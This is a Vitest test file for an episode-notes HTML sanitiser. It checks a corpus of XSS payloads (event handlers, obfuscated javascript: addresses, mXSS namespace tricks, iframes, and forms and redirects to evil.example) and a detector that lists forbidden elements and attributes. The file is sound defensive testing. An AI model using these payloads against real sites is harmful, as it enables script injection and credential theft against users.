// @vitest-environment happy-dom
// Scripts run here, so that a handler that survived would be seen firing.
// @vitest-environment-options {"settings":{"disableJavaScriptEvaluation":false,"enableJavaScriptEvaluation":true,"suppressInsecureJavaScriptEnvironmentWarning":true}}
import '../../test/happy-dom-node-name.ts';
import { cleanup, fireEvent } from '@testing-library/preact';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { mountNotesPanel } from '../../test/fakes/notes-panel.tsx';

/** Every payload bumps this counter if it gets to run. */
const ran = () => (window as unknown as { xss: number }).xss;
const hit = 'window.xss++';

// The window outlives a single test, so a count left by one case would fail the next.
beforeEach(() => {
  (window as unknown as { xss: number }).xss = 0;
});
afterEach(cleanup);

const corpus: [string, string][] = [
  ['script element', `<script>${hit}</script>`],
  ['script with a source', '<script src="https://evil.example/x.js"></script>'],
  ['image error handler', `<img src=x onerror="${hit}">`],
  ['image handler without quotes', `<IMG SRC=x ONERROR=${hit}>`],
  ['svg load handler', `<svg onload="${hit}"><circle r="5"/></svg>`],
  ['svg script', `<svg><script>${hit}</script></svg>`],
  [
    'svg animate to a script address',
    `<svg><a><animate attributeName="href" values="javascript:${hit}"/><text y="20">x</text></a></svg>`,
  ],
  ['body load handler', `<body onload="${hit}">`],
  ['link click handler', `<a href="https://example.org" onclick="${hit}">x</a>`],
  ['script address', `<a href="javascript:${hit}">x</a>`],
  ['script address, upper case', `<a href="JaVaScRiPt:${hit}">x</a>`],
  ['script address behind a tab entity', `<a href="jav&#x09;ascript:${hit}">x</a>`],
  ['script address behind a newline entity', `<a href="java&#10;script:${hit}">x</a>`],
  [
    'script address in entities',
    `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${hit}">x</a>`,
  ],
  ['script address after spaces and controls', `<a href=" &#14; javascript:${hit}">x</a>`],
  ['vbscript address', '<a href="vbscript:msgbox(1)">x</a>'],
  ['data address in a link', '<a href="data:text/html,<script>alert(1)</script>">x</a>'],
  ['data address in a picture', '<img src="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=">'],
  ['frame with inline document', `<iframe srcdoc="<script>parent.${hit}</script>"></iframe>`],
  ['frame with a script address', `<iframe src="javascript:${hit}"></iframe>`],
  [
    'object and embed',
    '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">',
  ],
  ['math namespace confusion', `<math><mtext><table><mglyph><style><img src=x onerror="${hit}">`],
  [
    'form and math (mXSS)',
    `<form><math><mtext></form><form><mglyph><style></math><img src onerror="${hit}">`,
  ],
  ['noscript breakout', `<noscript><p title="</noscript><img src=x onerror=${hit}>">`],
  [
    'style element',
    `<style>@import "https://evil.example/x.css"; body{background:url("javascript:${hit}")}</style>`,
  ],
  ['style breakout into an image', `<style><img src=x onerror="${hit}"></style>`],
  ['style attribute', `<p style="background:url('javascript:${hit}')">x</p>`],
  [
    'form posting elsewhere',
    '<form action="https://evil.example/steal"><input name="password"><button>Go</button></form>',
  ],
  ['button with a form action', `<button formaction="javascript:${hit}">x</button>`],
  ['base address', '<base href="https://evil.example/"><a href="page">x</a>'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
  ['details toggle handler', `<details open ontoggle="${hit}"><summary>x</summary></details>`],
  ['focus handler with autofocus', `<input autofocus onfocus="${hit}">`],
  ['template content', `<template><img src=x onerror="${hit}"></template>`],
  ['comment breakout', `<!--<img src="--><img src=x onerror=${hit}//">`],
  [
    'picture source set',
    '<img srcset="data:image/png;base64,iVBORw0KGgo= 1x" src="https://cdn.example.org/a.png">',
  ],
];

/** What may not survive, as found in the shown notes. */
function dangers(body: HTMLElement): string[] {
  const found: string[] = [];
  // Elements that can run code, load other documents, submit data or restyle the page; finding one
  // is a failure whatever its attributes.
  const forbidden =
    'script, iframe, frame, object, embed, form, input, button, base, meta, link, style, svg, math, template';
  for (const element of body.querySelectorAll(forbidden)) found.push(`<${element.localName}>`);
  for (const element of body.querySelectorAll('*')) {
    for (const { name, value } of element.attributes) {
      // eslint-disable-next-line no-control-regex -- browsers skip control characters in addresses
      const compact = value.replace(/[\u0000-\u0020\u007f-\u00a0]/g, '').toLowerCase();
      // Covers every inline handler by its prefix, so no list of event names has to be kept up to
      // date.
      if (name.startsWith('on')) found.push(`${name} on <${element.localName}>`);
      if (['srcdoc', 'formaction', 'action', 'srcset'].includes(name)) found.push(name);
      // Tested on every attribute, not just href. The compacted value is used, so "java", a line
      // break and "script:" still read as "javascript:".
      if (/^(?:[a-z]*script|data):/.test(compact)) found.push(`${name}="${value}"`);
      // The one style allowed is that of the timestamp links, which the panel adds itself.
      if (name === 'style' && value !== 'color: black') found.push(`style="${value}"`);
    }
  }
  return found;
}

describe('episode notes sanitiser', () => {
  // The control for the whole suite: a zero count in the other tests means something only if an
  // inline handler can run in this environment. The error event is dispatched by hand, so the
  // result does not wait for the image to fail.
  it('would see a handler that runs (the check is live)', () => {
    const probe = document.createElement('div');
    document.body.append(probe);
    probe.innerHTML = `<img src=x onerror="${hit}">`;
    probe.querySelector('img')?.dispatchEvent(new Event('error'));
    probe.remove();
    expect(ran()).toBe(1);
  });

  // The payload stands between two harmless paragraphs, which shows whether cleaning it damages
  // its surroundings.
  it.each(corpus)('%s: nothing that runs survives, and nothing runs', (_, payload) => {
    const { body, opened } = mountNotesPanel(`<p>before 1:00</p>${payload}<p>after</p>`);
    expect(dangers(body)).toEqual([]);
    for (const element of body.querySelectorAll('*')) {
      // These events do not bubble as built here, so each element is sent its own set; a surviving
      // handler for one of them would raise the counter.
      for (const type of ['load', 'error', 'focus', 'mouseover', 'toggle']) {
        element.dispatchEvent(new Event(type));
      }
      fireEvent.click(element);
    }
    expect(ran()).toBe(0);
    // The text around the payload, and the timestamp link, are still there.
    expect(body.textContent).toContain('before 1:00');
    // 1:00 is 60 seconds, so the link must point to "60" and keep its style despite the cleaning.
    expect(body.querySelector('a[href="60"][style="color: black"]')?.textContent).toBe('1:00');
    expect(opened.filter((url) => /script:|^data:/i.test(url))).toEqual([]);
  });

  it('keeps pictures, loading lazily and without a referrer', () => {
    const { body } = mountNotesPanel(
      '<p><img src="https://cdn.example.org/cover.jpg" alt="Cover" onerror="x()"></p>',
    );
    const img = body.querySelector('img');
    expect([img?.getAttribute('src'), img?.getAttribute('alt')]).toEqual([
      'https://cdn.example.org/cover.jpg',
      'Cover',
    ]);
    // The source markup has neither attribute, so both are added on the way to the page.
    expect([img?.getAttribute('loading'), img?.getAttribute('referrerpolicy')]).toEqual([
      'lazy',
      'no-referrer',
    ]);
    // The handler goes but the picture stays: a bad attribute does not cost the element.
    expect(img?.hasAttribute('onerror')).toBe(false);
  });

  it('keeps ordinary markup and web links', () => {
    const { body } = mountNotesPanel(
      '<p><b>Bold</b>, <i>italic</i>, <a href="https://example.org/a?b=1&amp;c=2">a link</a></p><ol><li>one</li></ol>',
    );
    // Compares the complete markup, so an attribute added to the link or a lost tag fails as well.
    expect(body.innerHTML).toBe(
      '<p><b>Bold</b>, <i>italic</i>, <a href="https://example.org/a?b=1&amp;c=2">a link</a></p><ol><li>one</li></ol>',
    );
  });
});
